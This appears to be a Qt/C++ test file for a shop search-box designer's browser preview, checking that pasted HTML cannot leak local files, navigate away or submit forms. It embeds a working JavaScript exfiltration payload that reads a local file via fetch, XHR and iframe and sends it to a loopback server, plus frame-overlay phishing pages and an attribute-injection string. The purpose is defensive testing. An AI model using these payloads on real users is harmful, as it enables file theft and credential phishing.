// The composed code in a real browser view. The preview must not let pasted
// code read the seller's files and send them away, while the code's images
// still show; and the code must come out in a browser as the seller typed it.
#include "gui/controls/controltext.h"
#include "gui/tfrmsearch.h"
#include "tests/support/scripteddialogs.h"
#include "tests/support/workdir.h"

#include "tests/support/children.h"
#include "tests/support/shown.h"
#include "tests/support/pagescript.h"
#include "tests/support/qtprinters.h"

#include <gtest/gtest.h>

#include <QAbstractButton>
#include <QComboBox>
#include <QBuffer>
#include <QFile>
#include <QImage>
#include <QJsonArray>
#include <QJsonDocument>
#include <QJsonObject>
#include <QSignalSpy>
#include <QTcpServer>
#include <QTcpSocket>
#include <QTest>
#include <QTimer>
#include <QUrl>
#include <QWebEnginePage>
#include <QWebEngineScript>
#include <QWebEngineSettings>
#include <QWebEngineView>

#include <algorithm>
#include <memory>

#include <signal.h>

namespace {

constexpr int LoadWait = 30000;

QByteArray pngOfWidth(int width)
{
    QImage image(width, 2, QImage::Format_RGB32);
    image.fill(Qt::red);
    QByteArray bytes;
    QBuffer buffer(&bytes);
    buffer.open(QIODevice::WriteOnly);
    image.save(&buffer, "PNG");
    return bytes;
}

// A red login page that fills its window: the name field its top half, the
// button its bottom half.
const QByteArray LoginPage = R"(<body style="margin:0"><form method="post" action="/login">
<input name="u" style="position:fixed;left:0;top:0;width:100%;height:50%;background:red;border:0">
<input type="submit" style="position:fixed;left:0;top:50%;width:100%;height:50%;background:red;border:0"></form>)";

// A web server on 127.0.0.1 that records the path of every request. It serves
// a PNG 7 pixels wide at /image.png, the login page at /page and an empty
// answer for anything else.
class LoopbackServer {
public:
    LoopbackServer()
    {
        EXPECT_TRUE(m_server.listen(QHostAddress(QStringLiteral("127.0.0.1"))));
        QObject::connect(&m_server, &QTcpServer::newConnection, [this] {
            while (QTcpSocket *socket = m_server.nextPendingConnection()) {
                auto *received = new QByteArray;
                QObject::connect(socket, &QTcpSocket::readyRead, socket, [this, socket, received] {
                    *received += socket->readAll();
                    if (!received->contains("\r\n\r\n"))
                        return;
                    const QByteArray path = received->split(' ').value(1);
                    paths << QString::fromLatin1(path);
                    const QByteArray body = path == "/image.png" ? pngOfWidth(7)
                                          : path == "/page"      ? LoginPage
                                                                 : QByteArray();
                    const char *type = path == "/image.png" ? "image/png"
                                     : path == "/page"      ? "text/html"
                                                            : "text/plain";
                    socket->write("HTTP/1.1 200 OK\r\nConnection: close\r\nAccess-Control-Allow-Origin: *\r\n"
                                  "Content-Type: "
                                  + QByteArray(type) + "\r\nContent-Length: " + QByteArray::number(body.size())
                                  + "\r\n\r\n" + body);
                    socket->disconnectFromHost();
                });
                QObject::connect(socket, &QTcpSocket::disconnected, socket, [socket, received] {
                    delete received;
                    socket->deleteLater();
                });
            }
        });
    }

    QString address(const QString &path) const
    {
        return QStringLiteral("http://127.0.0.1:%1%2").arg(m_server.serverPort()).arg(path);
    }

    QStringList paths;

private:
    QTcpServer m_server;
};

QVariant fromApplicationWorld(QWebEngineView *view, const QString &script)
{
    return runInApplicationWorld(view, script, LoadWait);
}

bool loadsFully(QWebEngineView *view, const std::function<void()> &start)
{
    QSignalSpy finished(view, &QWebEngineView::loadFinished);
    start();
    return QTest::qWaitFor([&] { return !finished.isEmpty(); }, LoadWait) && finished.last().value(0).toBool();
}

class PreviewInBrowser : public ::testing::Test {
protected:
    void SetUp() override
    {
        window = std::make_unique<Tfrmsearch>();
        preview = childOf<QWebEngineView>(window.get(), "ewbcr2");
        // The start page is loading; let it finish before the preview replaces it.
        QSignalSpy started(preview, &QWebEngineView::loadFinished);
        ASSERT_TRUE(QTest::qWaitFor([&] { return !started.isEmpty(); }, LoadWait));
    }
    void set(const char *setting, const QString &text) { setControlText(window.get(), QLatin1String(setting), text); }
    bool composeAndShow()
    {
        return loadsFully(preview, [this] { childOf<QAbstractButton>(window.get(), "btn1")->click(); })
            && preview->url() == QUrl::fromLocalFile(window->previewPath());
    }

    ScriptedDialogs dialogs;
    WorkDir work;
    std::unique_ptr<Tfrmsearch> window;
    QWebEngineView *preview = nullptr;
};

TEST_F(PreviewInBrowser, PastedScriptsReadNoFileWhileTheImagesShow)
{
    LoopbackServer server;
    QFile secret(work.file(QStringLiteral("secret.txt")));
    ASSERT_TRUE(secret.open(QIODevice::WriteOnly));
    secret.write("private-letter");
    secret.close();
    QFile localImage(work.file(QStringLiteral("local.png")));
    ASSERT_TRUE(localImage.open(QIODevice::WriteOnly));
    localImage.write(pngOfWidth(9));
    localImage.close();

    // A template bought online, say: it shows three images, and its script
    // tries three ways to read a file beside the page and send it away.
    const QString secretUrl = QUrl::fromLocalFile(secret.fileName()).toString();
    const QString customHtml =
        QStringLiteral(
            R"(<img id="remote" src="%1"><img id="local" src="%2"><img id="inline" src="data:image/png;base64,%3">)")
            .arg(server.address(QStringLiteral("/image.png")), QUrl::fromLocalFile(localImage.fileName()).toString(),
                QString::fromLatin1(pngOfWidth(3).toBase64()))
        + QStringLiteral(R"(<script>
document.body.setAttribute('data-ran', 'yes');
const send = (how, text) => { new Image().src = '%1/' + how + '?' + encodeURIComponent(text); };
fetch('%2').then(r => r.text()).then(t => send('fetch', t));
const xhr = new XMLHttpRequest();
xhr.onload = () => send('xhr', xhr.responseText);
xhr.open('GET', '%2');
xhr.send();
const frame = document.createElement('iframe');
frame.onload = () => send('iframe', frame.contentDocument.body.innerText);
frame.src = '%2';
document.body.appendChild(frame);
</script>)")
              .arg(server.address(QStringLiteral("/sent")), secretUrl);
    set("mmozidingyi", customHtml);
    ASSERT_TRUE(composeAndShow());

    EXPECT_EQ(
        fromApplicationWorld(preview, QStringLiteral("document.body.getAttribute('data-ran')")).toString(), QString());
    EXPECT_EQ(fromApplicationWorld(preview,
                  QStringLiteral(
                      "['remote', 'local', 'inline'].map(id => document.getElementById(id).naturalWidth).join(' ')")),
        QVariant(QStringLiteral("7 9 3")));
    EXPECT_EQ(server.paths, QStringList {QStringLiteral("/image.png")});

    // The same page where scripts run reads the file each of the three ways:
    // the test above would have seen a leak.
    QWebEngineView scripted;
    scripted.settings()->setAttribute(QWebEngineSettings::LocalContentCanAccessRemoteUrls, true);
    ASSERT_TRUE(loadsFully(&scripted, [&] { scripted.load(preview->url()); }));
    const QStringList leaks {QStringLiteral("/sent/fetch?private-letter"), QStringLiteral("/sent/xhr?private-letter"),
        QStringLiteral("/sent/iframe?private-letter")};
    EXPECT_TRUE(QTest::qWaitFor([&] { return server.paths.size() >= 2 + leaks.size(); }, LoadWait));
    for (const QString &leak : leaks)
        EXPECT_TRUE(server.paths.contains(leak))
            << leak.toStdString() << " in " << server.paths.join(' ').toStdString();
}

TEST_F(PreviewInBrowser, OnlyThePreviewStopsScriptsAndItsStartPageStillShows)
{
    // Against a view as Qt makes it, the two views differ in the remote access
    // that they had before, and the preview in its scripts: nothing else.
    QWebEngineView plain;
    // The image-space view is made when its tab is first shown.
    childOf<QTabWidget>(window.get(), "rzpgcntrl2")->setCurrentWidget(childOf(window.get(), "rztbshtTabSheet5"));
    auto *imageSpace = childOf<QWebEngineView>(window.get(), "ewbcr1");
    for (int a = QWebEngineSettings::AutoLoadImages; a <= QWebEngineSettings::NavigateOnDropEnabled; ++a) {
        const auto attribute = QWebEngineSettings::WebAttribute(a);
        const bool expected = attribute == QWebEngineSettings::LocalContentCanAccessRemoteUrls
                                ? true
                                : plain.settings()->testAttribute(attribute);
        EXPECT_EQ(imageSpace->settings()->testAttribute(attribute), expected) << a;
        EXPECT_EQ(preview->settings()->testAttribute(attribute),
            attribute == QWebEngineSettings::JavascriptEnabled ? false : expected)
            << a;
    }
    // The bundled start page needs no script: it shows its how-to text.
    EXPECT_TRUE(fromApplicationWorld(preview, QStringLiteral("document.body.innerText"))
                    .toString()
                    .contains(QStringLiteral("如何使用")));
}

// The preview shows only the program's pages. Pasted code may try to take it
// elsewhere or to show the seller's files inside it; a link the seller clicks
// opens in the system's browser instead, and images still show.
TEST_F(PreviewInBrowser, PreviewStaysThePreviewAndLinksOpenOutside)
{
    LoopbackServer server;
    QFile secret(work.file(QStringLiteral("secret.txt")));
    ASSERT_TRUE(secret.open(QIODevice::WriteOnly));
    secret.write("private-letter");
    secret.close();
    QFile localImage(work.file(QStringLiteral("local.png")));
    ASSERT_TRUE(localImage.open(QIODevice::WriteOnly));
    localImage.write(pngOfWidth(9));
    localImage.close();
    const QString secretUrl = QUrl::fromLocalFile(secret.fileName()).toString();
    const QString images =
        QStringLiteral(
            R"(<img id="remote" src="%1"><img id="local" src="%2"><img id="inline" src="data:image/png;base64,%3">)")
            .arg(server.address(QStringLiteral("/image.png")), QUrl::fromLocalFile(localImage.fileName()).toString(),
                QString::fromLatin1(pngOfWidth(3).toBase64()));
    // Below the search box, which covers the top of the custom area.
    const QString block = QStringLiteral(R"( style="display:block;margin-top:90px;width:300px;height:50px")");

    struct Row {
        const char *name;
        QString customHtml;
        QStringList clicks;   // what the seller clicks, in order
        const char *opens;   // the element whose address opens outside, if any
        bool refusedLoad;   // a navigation of the whole page is refused
    };
    const Row rows[] = {
        {"meta refresh to a local file",
            QStringLiteral(R"(<meta http-equiv="refresh" content="0;url=%1">)").arg(secretUrl), {}, nullptr, true},
        {"meta refresh to a login page",
            QStringLiteral(R"(<meta http-equiv="refresh" content="0;url=%1">)")
                .arg(server.address(QStringLiteral("/login"))),
            {}, nullptr, true},
        {"clicked link",
            QStringLiteral(R"(<a id="go"%1 href="%2">shop</a>)")
                .arg(block, server.address(QStringLiteral("/shop?x=1"))),
            {QStringLiteral("#go")}, "#go", true},
        {"clicked link to a new window",
            QStringLiteral(R"(<a id="go"%1 target="_blank" href="%2">shop</a>)")
                .arg(block, server.address(QStringLiteral("/shop"))),
            {QStringLiteral("#go")}, "#go", false},
        {"clicked link into a frame",
            QStringLiteral(R"(<a id="go"%1 target="inner" href="%2">shop</a><iframe name="inner"></iframe>)")
                .arg(block, server.address(QStringLiteral("/shop"))),
            {QStringLiteral("#go")}, nullptr, false},
        {"clicked link to a local file", QStringLiteral(R"(<a id="go"%1 href="%2">file</a>)").arg(block, secretUrl),
            {QStringLiteral("#go")}, nullptr, true},
        {"sent form",
            QStringLiteral(
                R"(<form method="post" action="%1"><input name="pw" value="typed"><input id="go" type="submit"%2></form>)")
                .arg(server.address(QStringLiteral("/login")), block),
            {QStringLiteral("#go")}, nullptr, true},
        // The box's own form goes to a new window: nothing opens, while the
        // hot word clicked after it does.
        {"search button, then a hot word", QString(),
            {QStringLiteral("form input[type=submit]"), QStringLiteral("form div a")}, "form div a", false},
        {"frames, object and embed with a local file, and images",
            QStringLiteral(R"(<iframe src="%1"></iframe><object data="%1"></object><embed src="%1">)").arg(secretUrl)
                + images,
            {}, nullptr, false},
    };

    const QString framesText = QStringLiteral("Array.from(window.frames, f => { try { return "
                                              "f.document.body.innerText; } catch (e) { return ''; } }).join('|')");
    window->resize(1000, 700);
    window->show();
    // At 100 % the page's pixels are the view's, where the clicks below go.
    childOf<QComboBox>(window.get(), "cbbsuofang")->setCurrentIndex(1);
    set("mmoreci", QStringLiteral("热词"));
    childOf<QAbstractButton>(window.get(), "rb2")->click();
    for (const Row &row : rows) {
        SCOPED_TRACE(row.name);
        dialogs.clear();
        server.paths.clear();
        set("mmozidingyi", row.customHtml);
        QSignalSpy loads(preview, &QWebEngineView::loadFinished);
        ASSERT_TRUE(composeAndShow());
        const QUrl previewUrl = preview->url();
        for (const QString &selector : row.clicks) {
            const QVariantList centre = fromApplicationWorld(
                preview, QStringLiteral("(() => { const r = document.querySelector('%1').getBoundingClientRect();"
                                        " return [r.x + r.width / 2, r.y + r.height / 2]; })()")
                             .arg(selector))
                                            .toList();
            ASSERT_EQ(centre.size(), 2);
            QTest::mouseClick(preview->focusProxy(), Qt::LeftButton, {}, QPoint(centre[0].toInt(), centre[1].toInt()));
        }
        if (row.opens) {
            EXPECT_TRUE(QTest::qWaitFor([&] { return !dialogs.opened.isEmpty(); }, LoadWait));
        }
        if (row.refusedLoad) {
            EXPECT_TRUE(QTest::qWaitFor([&] { return loads.size() > 1; }, LoadWait));
        }
        EXPECT_EQ(loads.size(), row.refusedLoad ? 2 : 1);
        if (loads.size() > 1) {
            EXPECT_FALSE(loads.last().value(0).toBool());
        }

        EXPECT_EQ(preview->url(), previewUrl);
        EXPECT_TRUE(fromApplicationWorld(preview, QStringLiteral("!!document.querySelector('form input')")).toBool());
        const QString opens = row.opens ? fromApplicationWorld(preview,
                                  QStringLiteral("document.querySelector('%1').href").arg(QLatin1String(row.opens)))
                                              .toString()
                                        : QString();
        EXPECT_EQ(dialogs.opened, opens.isEmpty() ? QStringList() : QStringList {opens});
        EXPECT_FALSE(fromApplicationWorld(preview, framesText).toString().contains(QStringLiteral("private-letter")));
        EXPECT_TRUE(server.paths.isEmpty() || server.paths == QStringList {QStringLiteral("/image.png")})
            << server.paths.join(' ').toStdString();
    }

    // The last page: three frames that show nothing of the file, while its
    // images show. A view without the guard shows the file in all three, so
    // the check above would have seen it.
    EXPECT_EQ(fromApplicationWorld(preview, QStringLiteral("window.frames.length")).toInt(), 3);
    EXPECT_EQ(fromApplicationWorld(preview,
                  QStringLiteral(
                      "['remote', 'local', 'inline'].map(id => document.getElementById(id).naturalWidth).join(' ')")),
        QVariant(QStringLiteral("7 9 3")));
    QWebEngineView plain;
    plain.settings()->setAttribute(QWebEngineSettings::JavascriptEnabled, false);
    ASSERT_TRUE(loadsFully(&plain, [&] { plain.load(preview->url()); }));
    EXPECT_EQ(fromApplicationWorld(&plain, framesText).toString(),
        QStringLiteral("private-letter|private-letter|private-letter"));
}

// Pasted code may bring pages into the preview through frames: a remote
// login page over the whole preview, a frame of its own text (srcdoc) or of
// inline data holding a form, an object or embed of a page, a form of the
// page sent into a frame. The frames keep their place and size and show
// nothing, and nothing the seller clicks or types there reaches a server,
// while the images still show.
TEST_F(PreviewInBrowser, FramesShowNoPageAndNoFormIsSent)
{
    LoopbackServer server;
    QFile localImage(work.file(QStringLiteral("local.png")));
    ASSERT_TRUE(localImage.open(QIODevice::WriteOnly));
    localImage.write(pngOfWidth(9));
    localImage.close();
    const QString images =
        QStringLiteral(
            R"(<img id="remote" src="%1"><img id="local" src="%2"><img id="inline" src="data:image/png;base64,%3">)")
            .arg(server.address(QStringLiteral("/image.png")), QUrl::fromLocalFile(localImage.fileName()).toString(),
                QString::fromLatin1(pngOfWidth(3).toBase64()));
    // A page whose send button fills its frame, at the preview's top left.
    const QString sendPage = QStringLiteral(R"(<body style='margin:0'><form method='post' action='%1'>)"
                                            R"(<input name='u' value='typed'><input type='submit' )"
                                            R"(style='position:fixed;left:0;top:0;width:100%;height:100%'></form>)")
                                 .arg(server.address(QStringLiteral("/login")));
    const QString corner =
        QStringLiteral(R"(style="position:fixed;left:0;top:0;width:300px;height:200px;border:0;z-index:9")");

    window->resize(1000, 700);
    window->show();
    ASSERT_TRUE(QTest::qWaitForWindowExposed(window.get()));
    childOf<QComboBox>(window.get(), "cbbsuofang")->setCurrentIndex(1);   // 100 %: page pixels are the view's
    QWidget *render = preview->focusProxy();
    const QPoint middle(render->width() / 2, render->height() / 2);
    const QPoint inCorner(150, 100);

    struct Row {
        const char *name;
        QString customHtml;
        QList<QPoint> clicks;   // what the seller clicks; text is typed after the first
    };
    const Row rows[] = {
        {"a remote login page over the whole preview",
            QStringLiteral(R"(<iframe src="%1" style="position:fixed;left:0;top:0;width:100vw;height:100vh;)"
                           R"(border:0;z-index:9"></iframe>)")
                    .arg(server.address(QStringLiteral("/page")))
                + images,
            {QPoint(middle.x(), middle.y() / 2), QPoint(middle.x(), middle.y() * 3 / 2)}},
        {"a frame of its own text", QStringLiteral(R"(<iframe %1 srcdoc="%2"></iframe>)").arg(corner, sendPage),
            {inCorner}},
        {"a frame of inline data",
            QStringLiteral(R"(<iframe %1 src="data:text/html,%2"></iframe>)")
                .arg(corner, QString::fromLatin1(QUrl::toPercentEncoding(sendPage))),
            {inCorner}},
        {"an object and an embed of a web page",
            QStringLiteral(R"(<object type="text/html" data="%1" %2></object><embed type="text/html" src="%1">)")
                .arg(server.address(QStringLiteral("/page")), corner),
            {QPoint(150, 50), QPoint(150, 150)}},
        {"a form of the page sent into a frame",
            QStringLiteral(R"(<iframe name="inner" style="width:300px;height:100px"></iframe>)"
                           R"(<form method="post" action="%1" target="inner"><input name="u" value="typed">)"
                           R"(<input type="submit" %2></form>)")
                .arg(server.address(QStringLiteral("/login")), corner),
            {inCorner}},
    };

    for (const Row &row : rows) {
        SCOPED_TRACE(row.name);
        server.paths.clear();
        set("mmozidingyi", row.customHtml);
        ASSERT_TRUE(composeAndShow());
        const QUrl previewUrl = preview->url();
        for (qsizetype i = 0; i < row.clicks.size(); ++i) {
            QTest::mouseClick(render, Qt::LeftButton, {}, row.clicks[i]);
            if (i == 0)
                QTest::keyClicks(render, QStringLiteral("secret"));
        }
        // A form sent by the clicks reaches the server within a second or two.
        const auto sent = [&] {
            QStringList paths = server.paths;
            paths.removeAll(QStringLiteral("/image.png"));
            return paths;
        };
        EXPECT_FALSE(QTest::qWaitFor([&] { return !sent().isEmpty(); }, 3000)) << sent().join(' ').toStdString();

        // Every frame holds an empty document: no element beyond the
        // document's own three, no text.
        EXPECT_EQ(fromApplicationWorld(preview, QStringLiteral(R"(Array.from(window.frames, f => {
  try {
    const d = f.document;
    return d.querySelectorAll('*').length <= 3 && !d.documentElement?.textContent ? 'empty'
        : f.location.href + ': ' + d.documentElement.outerHTML;
  } catch (e) { return 'another page'; } }).join('|'))"))
                      .toString()
                      .split(u'|'),
            QStringList(fromApplicationWorld(preview, QStringLiteral("window.frames.length")).toInt(),
                QStringLiteral("empty")));
        EXPECT_EQ(preview->url(), previewUrl);
    }

    // The first page again: its frame covers the preview and shows nothing,
    // and the images under it have loaded.
    set("mmozidingyi", rows[0].customHtml);
    ASSERT_TRUE(composeAndShow());
    EXPECT_EQ(fromApplicationWorld(
                  preview, QStringLiteral("(() => { const r = document.querySelector('iframe').getBoundingClientRect();"
                                          " return [r.left, r.top, r.width, r.height].join(' '); })()")),
        QVariant(QStringLiteral("0 0 %1 %2").arg(render->width()).arg(render->height())));
    EXPECT_EQ(fromApplicationWorld(preview,
                  QStringLiteral(
                      "['remote', 'local', 'inline'].map(id => document.getElementById(id).naturalWidth).join(' ')")),
        QVariant(QStringLiteral("7 9 3")));
    const QImage shown = render->grab().toImage();
    EXPECT_NE(shown.pixelColor(middle), QColor(Qt::red));
}

// A preview too large for the browser ends its renderer: the window says so
// and offers to load the page again. The design stays as it was either way,
// and a renderer that ends normally says nothing.
TEST_F(PreviewInBrowser, RendererThatEndsIsReportedAndThePageLoadsAgainOnRequest)
{
    set("edtanniuzi", QStringLiteral("找"));
    ASSERT_TRUE(composeAndShow());
    const SearchBoxSettings design = shownDesign(window.get());
    const QUrl shown = preview->url();

    Q_EMIT preview->page()->renderProcessTerminated(QWebEnginePage::NormalTerminationStatus, 0);
    QTest::qWait(50);
    EXPECT_TRUE(dialogs.messages.empty());

    for (const bool again : {true, false}) {
        SCOPED_TRACE(again ? "load again" : "leave it");
        dialogs.clear();
        dialogs.yesNoAnswers = {again};
        QSignalSpy ended(preview->page(), &QWebEnginePage::renderProcessTerminated);
        QSignalSpy loads(preview, &QWebEngineView::loadFinished);
        const qint64 renderer = preview->page()->renderProcessPid();
        ASSERT_GT(renderer, 0);
        ASSERT_EQ(::kill(pid_t(renderer), SIGKILL), 0);
        ASSERT_TRUE(QTest::qWaitFor([&] { return !dialogs.messages.empty(); }, LoadWait));
        ASSERT_EQ(ended.size(), 1);
        EXPECT_NE(ended[0][0].value<QWebEnginePage::RenderProcessTerminationStatus>(),
            QWebEnginePage::NormalTerminationStatus);
        ASSERT_EQ(dialogs.messages.size(), 1u);
        EXPECT_FALSE(dialogs.messages[0].error);
        EXPECT_EQ(dialogs.messages[0].text,
            QStringLiteral(
                "预览页的渲染进程意外结束，预览已变成空白（页面可能太大，超出了浏览器的内存）。设计没有改变。\r\n"
                "要重新加载预览吗？"));
        if (again) {
            ASSERT_TRUE(QTest::qWaitFor([&] { return !loads.isEmpty(); }, LoadWait));
            EXPECT_TRUE(loads.last().value(0).toBool());
            EXPECT_EQ(
                fromApplicationWorld(preview, QStringLiteral("document.querySelector('input[type=submit]').value")),
                QVariant(QStringLiteral("找")));
        } else {
            QTest::qWait(200);
            EXPECT_TRUE(loads.isEmpty());
        }
        EXPECT_EQ(preview->url(), shown);
        EXPECT_EQ(shownDesign(window.get()), design);
    }
}

// A page whose renderer ends whenever it loads, under the live preview, as a
// custom HTML too large for the browser does: the seller is asked once for
// each end, and the live preview loads it no more by itself while the seller
// types. It goes on when the seller asks (调试, or 是 to the question) or once
// the custom HTML is materially smaller.
TEST_F(PreviewInBrowser, PageThatEndsItsRendererPausesTheLivePreview)
{
    const QString paused = QStringLiteral("实时预览已暂停：预览页太大，浏览器显示不了。点“调试 ”重试。");
    const auto caption = [&] {
        return fromApplicationWorld(preview, QStringLiteral("document.querySelector('input[type=submit]').value"));
    };
    const QString block = QStringLiteral("<p>商品</p>").repeated(400);
    window->setLivePreviewDelay(0);
    set("mmozidingyi", block);
    ASSERT_TRUE(loadsFully(preview, [&] { childOf<QAbstractButton>(window.get(), "chkshishi")->click(); }));

    // Every renderer the page starts ends as soon as it is seen, while
    // `ending` is above 0.
    int ending = 0;
    qint64 ended = 0;
    QTimer killer;
    QObject::connect(&killer, &QTimer::timeout, [&] {
        const qint64 renderer = preview->page()->renderProcessPid();
        if (renderer > 0 && renderer != ended && ending > 0) {
            --ending;
            ended = renderer;
            ::kill(pid_t(renderer), SIGKILL);
        }
    });
    killer.start(5);
    QSignalSpy loads(preview, &QWebEngineView::loadStarted);
    QSignalSpy finished(preview, &QWebEngineView::loadFinished);
    // A page has loaded whole since `finished` was last cleared.
    const auto loaded = [&] {
        return QTest::qWaitFor(
            [&] { return std::any_of(finished.begin(), finished.end(), [](const auto &f) { return f[0].toBool(); }); },
            LoadWait);
    };
    const auto questionsAfter = [&](size_t n) {
        return QTest::qWaitFor([&] { return dialogs.messages.size() >= n; }, LoadWait) && dialogs.messages.size() == n;
    };

    ending = 1000;
    dialogs.yesNoAnswers = {false};
    ASSERT_TRUE(questionsAfter(1));
    EXPECT_EQ(window->liveStatusText(), paused);

    // The seller types on: the box and the custom HTML, a little longer.
    set("edtanniuzi", QStringLiteral("甲"));
    QTest::qWait(100);
    set("mmozidingyi", block + QStringLiteral("<p>新</p>"));
    QTest::qWait(100);
    set("edtanniuzi", QStringLiteral("乙"));
    QTest::qWait(300);
    EXPECT_TRUE(loads.isEmpty());
    EXPECT_EQ(dialogs.messages.size(), 1u);
    EXPECT_EQ(window->liveStatusText(), paused);

    // 调试 loads the page: its renderer ends once more, one question more; 是
    // loads the newest page, which now shows.
    ending = 1;
    dialogs.yesNoAnswers = {true};
    finished.clear();
    childOf<QAbstractButton>(window.get(), "btn1")->click();
    ASSERT_TRUE(questionsAfter(2));
    ASSERT_TRUE(loaded());
    EXPECT_EQ(caption(), QVariant(QStringLiteral("乙")));
    EXPECT_EQ(window->liveStatusText(), QString());

    // Paused again, a custom HTML a quarter smaller loads by itself.
    dialogs.yesNoAnswers = {false};
    ending = 1;
    ASSERT_TRUE(questionsAfter(3));
    EXPECT_EQ(window->liveStatusText(), paused);
    set("mmozidingyi", block.left(block.size() * 9 / 10));
    QTest::qWait(300);
    EXPECT_EQ(window->liveStatusText(), paused);
    finished.clear();
    set("mmozidingyi", block.left(block.size() / 2));
    ASSERT_TRUE(loaded());
    EXPECT_EQ(caption(), QVariant(QStringLiteral("乙")));
    EXPECT_EQ(window->liveStatusText(), QString());
    EXPECT_EQ(dialogs.messages.size(), 3u);
    EXPECT_FALSE(dialogs.messages[0].error);
}

// The words that once broke their links, and plain ones.
const QStringList HotWords = {
    QStringLiteral("AT&T"),
    QStringLiteral("#1"),
    QStringLiteral("C++"),
    QStringLiteral("100%"),
    QStringLiteral("a<b"),
    QStringLiteral(R"(x"onmouseover="document.title='hit')"),
    QStringLiteral("27\"显示器"),
    QStringLiteral("新 品，特价"),
    QStringLiteral("Brellum"),
    QStringLiteral("热搜词："),
};

TEST_F(PreviewInBrowser, ShopperSeesTheCodeAsTyped)
{
    const QString shop = QStringLiteral(R"(http://shop.example/"x)");
    const QString font = QStringLiteral(R"("Microsoft YaHei")");
    QStringList quoted;
    for (const QString &word : HotWords)
        quoted << u'"' + QString(word).replace(u'"', QStringLiteral("\"\"")) + u'"';
    set("mmoreci", quoted.join(u'，'));
    set("edtshop", shop);
    set("cbbfont", font);
    set("edtwenbenzi", QStringLiteral("27\"显示器"));
    childOf<QAbstractButton>(window.get(), "rb2")->click();
    childOf<QAbstractButton>(window.get(), "chk2")->click();
    ASSERT_TRUE(composeAndShow());

    const QJsonObject page = QJsonDocument::fromJson(fromApplicationWorld(preview, QStringLiteral(R"(JSON.stringify({
  links: Array.from(document.querySelectorAll('form div a'), a => ({
      keyword: new URL(a.href).searchParams.get('keyword'), text: a.textContent,
      handlers: a.getAttributeNames().filter(n => n.startsWith('on')).length,
      font: getComputedStyle(a).fontFamily, decoration: getComputedStyle(a).textDecorationLine })),
  inputs: Array.from(document.querySelectorAll('form input, form > a'), i => ({
      font: getComputedStyle(i).fontFamily, align: getComputedStyle(i).textAlign, value: i.value ?? i.textContent })),
  action: document.forms[0].getAttribute('action')
}))"))
                                                         .toString()
                                                         .toUtf8())
                                 .object();

    const QJsonArray links = page[QStringLiteral("links")].toArray();
    ASSERT_EQ(links.size(), HotWords.size());
    for (qsizetype i = 0; i < HotWords.size(); ++i) {
        const QJsonObject link = links[i].toObject();
        EXPECT_EQ(link[QStringLiteral("keyword")].toString(), HotWords[i]);
        EXPECT_EQ(link[QStringLiteral("text")].toString(), HotWords[i]);
        EXPECT_EQ(link[QStringLiteral("handlers")].toInt(), 0) << HotWords[i].toStdString();
        EXPECT_EQ(link[QStringLiteral("font")].toString(), font);
        EXPECT_EQ(link[QStringLiteral("decoration")].toString(), QStringLiteral("none"));
    }

    const QJsonArray inputs = page[QStringLiteral("inputs")].toArray();
    ASSERT_EQ(inputs.size(), 3);   // the text input, the submit button, the extra button (a link)
    for (const QJsonValue &input : inputs)
        EXPECT_EQ(input[QStringLiteral("font")].toString(), font);
    EXPECT_EQ(inputs[0][QStringLiteral("value")].toString(), QStringLiteral("27\"显示器"));
    EXPECT_EQ(inputs[2][QStringLiteral("align")].toString(), QStringLiteral("center"));
    EXPECT_EQ(inputs[2][QStringLiteral("value")].toString(), QStringLiteral("清仓热卖"));
    EXPECT_EQ(page[QStringLiteral("action")].toString(), shop + QStringLiteral("/search.htm?search=y&v=1"));
}

// One design of the box and what the page shows of it.
struct BoxDesign {
    const char *border;
    const char *place;   // "rb1" above, "rb2" below, nullptr no hot words
    bool extraButton;
    int height;
};

TEST_F(PreviewInBrowser, TheBoxComesOutAsSetAndNothingIsHidden)
{
    // The row of boxes is measured as the page lays it out: each box its set
    // size inside its border, the three at one top and bottom, and nothing
    // of them or of the hot words outside the overlay, which hides what
    // overflows it. The designs without hot words come first: once a place
    // is chosen, one of the two stays chosen. At 100 % the page's pixels are
    // whole: a fitted zoom measures them in fractions.
    childOf<QComboBox>(window.get(), "cbbsuofang")->setCurrentIndex(1);
    const BoxDesign designs[] = {
        {"1", nullptr, true, 40},
        {"5", nullptr, true, 20},
        {"0", "rb1", true, 20},
        {"1", "rb1", false, 25},
        {"5", "rb1", true, 36},
        {"5", "rb1", false, 60},
        {"0", "rb2", true, 47},
        {"1", "rb2", true, 36},
        {"5", "rb2", false, 60},
        {"5", "rb2", true, 33},
    };
    const QStringList words {
        QStringLiteral("热搜词："), QStringLiteral("iPhone 15"), QStringLiteral("T恤 短袖"), QStringLiteral("a，b")};
    const QString extraAddress = QStringLiteral("http://shop.example/sale?id=1");
    set("mmoreci", QStringLiteral("热搜词：， iPhone 15 ，T恤 短袖\r\n\"a，b\"，，"));
    set("edtchaolianjie", extraAddress);

    for (const BoxDesign &d : designs) {
        const int border = QString::fromLatin1(d.border).toInt();
        SCOPED_TRACE(testing::Message() << "border " << border << ", " << (d.place ? d.place : "none") << ", extra "
                                        << d.extraButton << ", height " << d.height);
        set("cbbxiankuan", QString::fromLatin1(d.border));
        set("edtsousuogao", QString::number(d.height));
        if (d.place)
            childOf<QAbstractButton>(window.get(), d.place)->click();
        childOf<QAbstractButton>(window.get(), "chk2")->setChecked(d.extraButton);
        ASSERT_TRUE(composeAndShow());

        const QJsonObject page =
            QJsonDocument::fromJson(fromApplicationWorld(preview, QStringLiteral(R"(JSON.stringify((() => {
  const form = document.forms[0], overlay = form.parentElement.getBoundingClientRect();
  const box = e => { const r = e.getBoundingClientRect(), s = getComputedStyle(e);
      return { width: r.width, height: r.height, top: r.top, bottom: r.bottom,
               inside: r.top >= overlay.top && r.bottom <= overlay.bottom,
               padding: [s.paddingTop, s.paddingRight, s.paddingBottom, s.paddingLeft].join(' ') }; };
  const extra = form.querySelector(':scope > a');
  return {
    text: box(form.elements.keyword), submit: box(form.elements.submit),
    extra: extra && Object.assign(box(extra), { tag: extra.tagName, href: extra.href, target: extra.target,
        caption: extra.textContent, editable: extra.isContentEditable || extra.matches('input, textarea, select'),
        controls: extra.querySelectorAll('input, textarea, select, button').length }),
    links: Array.from(form.querySelectorAll(':scope div a'), a => Object.assign(box(a),
        { keyword: new URL(a.href).searchParams.get('keyword'), text: a.textContent })),
    controls: form.elements.length };
})()))"))
                                        .toString()
                                        .toUtf8())
                .object();

        const int boxHeight = d.height + 2 * border;
        const QJsonObject text = page["text"].toObject(), submit = page["submit"].toObject();
        EXPECT_EQ(text["width"].toDouble(), 200 + 2 * border);   // edtwenbenkuan, the indent inside it
        EXPECT_EQ(text["height"].toDouble(), boxHeight);
